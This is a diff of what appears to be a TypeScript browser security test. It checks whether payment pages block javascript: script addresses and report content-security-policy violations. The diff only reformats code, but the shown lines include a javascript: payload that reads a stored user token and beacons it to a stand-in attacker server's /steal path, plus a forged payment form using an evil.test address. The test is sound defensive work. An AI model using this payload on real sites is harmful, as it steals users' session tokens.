@@ -22,11 +22,18 @@ let p: Phone;
 const stolen: string[] = [];
 let ticket = '';
 
-
 function handOver(surl: string): Record<string, string> {
   const f: Record<string, string> = {
-    key: KEY, txnid: 'f'.repeat(20), amount: '1.00', productinfo: 'Orderid-1', firstname: 'X', email: 'x@evil.test', phone: '1',
-    surl, furl: surl, curl: surl,
+    key: KEY,
+    txnid: 'f'.repeat(20),
+    amount: '1.00',
+    productinfo: 'Orderid-1',
+    firstname: 'X',
+    email: 'x@evil.test',
+    phone: '1',
+    surl,
+    furl: surl,
+    curl: surl,
   };
   const text = [f.key, f.txnid, f.amount, f.productinfo, f.firstname, f.email, '', '', '', '', '', '', '', '', '', ''].join('|');
   f.hash = createHash('sha512').update(`${text}|${SALT}`).digest('hex');
@@ -40,7 +47,9 @@ const autoPost = (action: string, fields: Record<string, string>) =>
 
 /** Resolves once the page has reported a policy violation. */
 const violation = (page: Phone['page']) =>
-  page.evaluate(() => new Promise<string>((r) => document.addEventListener('securitypolicyviolation', (e) => r(e.violatedDirective), { once: true })));
+  page.evaluate(
+    () => new Promise<string>((r) => document.addEventListener('securitypolicyviolation', (e) => r(e.violatedDirective), { once: true })),
+  );
 
 describe.skipIf(!chromiumPath)('script addresses against the payment pages', () => {
   const attacker = useAttackerSite((path, page, req, res) => {
@@ -59,7 +68,8 @@ describe.skipIf(!chromiumPath)('script addresses against the payment pages', () 
     return true;
   });
   // void: a script address whose value is a text would replace the page with that text.
-  const beacon = () => `javascript:void(navigator.sendBeacon('${attacker.url}/steal',localStorage.getItem('user_token')||'none'),document.title='ran')`;
+  const beacon = () =>
+    `javascript:void(navigator.sendBeacon('${attacker.url}/steal',localStorage.getItem('user_token')||'none'),document.title='ran')`;
   const chromium = useChromium(chromiumPath, () => p);
 
   async function signedInPhone(): Promise<void> {
